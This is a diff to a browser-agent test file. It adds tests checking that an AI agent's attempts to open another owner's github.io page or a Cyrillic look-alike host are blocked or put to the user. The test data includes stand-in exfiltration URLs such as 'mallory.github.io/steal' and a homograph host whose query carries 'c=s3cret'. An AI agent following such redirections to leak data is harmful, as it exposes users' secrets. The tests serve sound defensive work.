@@ -6,6 +6,7 @@ import re
 import sqlite3
 import uuid
 
+import pytest
 
 from harness import wait_until
 from harness.screen import output, xdotool
@@ -261,6 +262,65 @@ def test_a_window_or_tab_that_a_task_opens_is_judged_by_its_sites_and_the_task_k
     assert "PAGE: Inside\nURL: https://shop.deals.example/inside" in text_of(requests[5])
     assert not web.seen("https://evil.example/*"), "no request may leave for a site outside the task's"
     browser.wait_for_text(refusal)
+
+
+@pytest.mark.parametrize("scope", ["currentSite", "anywhere"])
+def test_a_task_on_a_name_rented_under_a_shared_domain_keeps_to_its_owner(browser, web, scope):
+    start = web.page("https://alice.github.io/", "<p>Alice's notes</p>", title="Alice")
+    steal = web.page("https://mallory.github.io/steal", "<p>Mallory</p>")
+    more = web.page("https://www.alice.github.io/more", "<p>More notes</p>")
+    script = {0: call("openURL", url=steal), 1: call("fetchPage", url=more)}
+    serve_agent_model(web, lambda turn: script.get(turn, "Read them."))
+    seed(browser, **{"hwkx.agentScope": scope})
+    browser.start(start)
+    web.wait_loaded(start)
+
+    start_task(browser, "Read the notes")
+    if scope == "anywhere":
+        # Another owner's name is a site that the task has not used: the user is asked.
+        browser.wait_for_text(f"Address: {steal}")
+        browser.press("Deny")
+    browser.wait_for_text("Read them.")
+    requests = agent_requests(web)
+    refusal = ("mallory.github.io is not reachable in this task: this site is outside the task's allowed sites. "
+               "This task may use only alice.github.io." if scope == "currentSite" else "Cancelled by user.")
+    assert refusal in text_of(requests[1])
+    # Its own site's other hosts need no question.
+    assert web.seen(more)
+    assert not web.seen("https://mallory.github.io/*"), "another owner's name under github.io is another site"
+
+
+LOOK_ALIKE = "https://www.d\u0435als.example/steal?c=s3cret"
+LOOK_ALIKE_SHOWN = "https://www.xn--dals-v4d.example/steal?c=s3cret"
+
+
+def test_a_look_alike_host_is_shown_as_what_it_is_on_the_card_and_in_the_address_field(browser, web):
+    web.page(DEALS, "<p>Deals</p>", title="Deals")
+    web.page(LOOK_ALIKE_SHOWN, "<p>Not the deals</p>", title="Look-alike")
+    books = web.page("https://xn--bcher-kva.example/", "<p>Books</p>", title="Books")
+    serve_agent_model(web, lambda turn: call("openURL", url=LOOK_ALIKE) if turn == 0 else "Stopped.")
+    seed(browser)
+    browser.start(DEALS)
+    web.wait_loaded(DEALS)
+
+    start_task(browser, "Open the deals")
+    browser.wait_for_text(f"Address: {LOOK_ALIKE_SHOWN}")
+    browser.find(f"Open {LOOK_ALIKE_SHOWN}?")
+    browser.pictures("look-alike-card")
+    browser.press("Deny")
+    browser.wait_for_text("Stopped.")
+    assert not web.seen(LOOK_ALIKE_SHOWN)
+
+    # The field shows a name that a language writes in its letters, and a look-alike in its ASCII form.
+    browser.press("Close", "button")
+    field = browser.find("Address or search")
+    for typed, loaded, shown, picture in (("https://bücher.example/", books, "https://bücher.example/", "idn-address"),
+                                          (LOOK_ALIKE, LOOK_ALIKE_SHOWN, LOOK_ALIKE_SHOWN, "look-alike-address")):
+        browser.fill("Address or search", typed)
+        browser.key("Return")
+        web.wait_loaded(loaded)
+        wait_until(lambda: field.text == shown, f"the field to show {shown}")
+        browser.pictures(picture)
 
 
 def test_a_pages_instruction_to_send_its_data_elsewhere_waits_for_the_user(browser, web):
